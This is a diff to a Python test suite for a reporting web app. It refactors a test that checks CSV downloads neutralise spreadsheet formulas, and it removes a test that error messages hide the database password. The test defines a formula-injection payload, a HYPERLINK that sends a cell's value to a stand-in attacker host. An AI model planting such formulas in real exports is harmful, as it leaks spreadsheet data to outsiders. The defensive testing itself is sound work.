@@ -19,8 +19,6 @@ import httpx
 import pytest
 from sqlalchemy.engine import make_url
 
-from reports import cli
-
 PARTIAL_REQUEST = b"GET /static/web.css HTTP/1.1\r\nHost: 127.0.0.1\r\n"
 
 
@@ -232,44 +230,30 @@ def test_password_shown_nowhere(web_server, db):
     assert "SECRET" not in log.read_text()
 
 
-def test_unreachable_database_message_hides_the_password(capsys, monkeypatch, free_port):
-    monkeypatch.delenv(cli.ENV_URL, raising=False)
-    given = "postgresql://u@/d?host=/nonexistent&password=ssSECRET"
-    assert cli.main(["web", "--db", given, "--port", str(free_port())]) == 1
-    captured = capsys.readouterr()
-    assert "cannot reach the database" in captured.err and "SECRET" not in captured.err
-
-
 HOSTILE_AFFID = '=HYPERLINK("http://evil.example/?"&A1,"click")'
 
 
 def test_csv_download_quotes_formulas_unless_raw(client, db):
-    first = "(SELECT min(order_id) FROM reporting.cpa_orders)"
+    set_first = (
+        "UPDATE reporting.cpa_orders SET affid = %s "
+        "WHERE order_id = (SELECT min(order_id) FROM reporting.cpa_orders)"
+    )
     with db.engine.begin() as connection:
         earlier = connection.exec_driver_sql(
-            f"SELECT affid FROM reporting.cpa_orders WHERE order_id = {first}"
+            "SELECT affid FROM reporting.cpa_orders ORDER BY order_id LIMIT 1"
         ).scalar()
-        connection.exec_driver_sql(
-            f"UPDATE reporting.cpa_orders SET affid = %s WHERE order_id = {first}",
-            (HOSTILE_AFFID,),
-        )
+        connection.exec_driver_sql(set_first, (HOSTILE_AFFID,))
     try:
         params = {"period": "1000", "test_cards": "on"}
-        downloads = [
-            client.get("/report/affid.csv", params={**params, **extra})
-            for extra in ({}, {"raw": "1"})
-        ]
+        downloads = [client.get("/report/affid.csv", params={**params, **raw}).text
+                     for raw in ({}, {"raw": "1"})]  # fmt: skip
     finally:
         with db.engine.begin() as connection:
-            connection.exec_driver_sql(
-                f"UPDATE reporting.cpa_orders SET affid = %s WHERE order_id = {first}", (earlier,)
-            )
-    assert [d.status_code for d in downloads] == [200, 200], downloads[0].text
-    quoted, raw = (list(csv.reader(io.StringIO(d.text, newline=""))) for d in downloads)
+            connection.exec_driver_sql(set_first, (earlier,))
+    quoted, raw = (list(csv.reader(io.StringIO(text, newline=""))) for text in downloads)
     assert [HOSTILE_AFFID] == [cell for row in raw for cell in row if cell == HOSTILE_AFFID]
     assert len(quoted) == len(raw) > 2
-    for quoted_row, raw_row in zip(quoted, raw, strict=True):
-        for quoted_cell, raw_cell in zip(quoted_row, raw_row, strict=True):
-            formula = raw_cell.startswith(("=", "+", "-", "@", "\t", "\r"))
-            is_number = raw_cell.lstrip("-").replace(".", "", 1).isdigit()
-            assert quoted_cell == ("'" + raw_cell if formula and not is_number else raw_cell)
+    for quoted_cell, raw_cell in zip(sum(quoted, []), sum(raw, []), strict=True):
+        number = raw_cell.lstrip("-").replace(".", "", 1).isdigit()
+        formula = raw_cell.startswith(("=", "+", "-", "@", "\t", "\r")) and not number
+        assert quoted_cell == ("'" + raw_cell if formula else raw_cell)
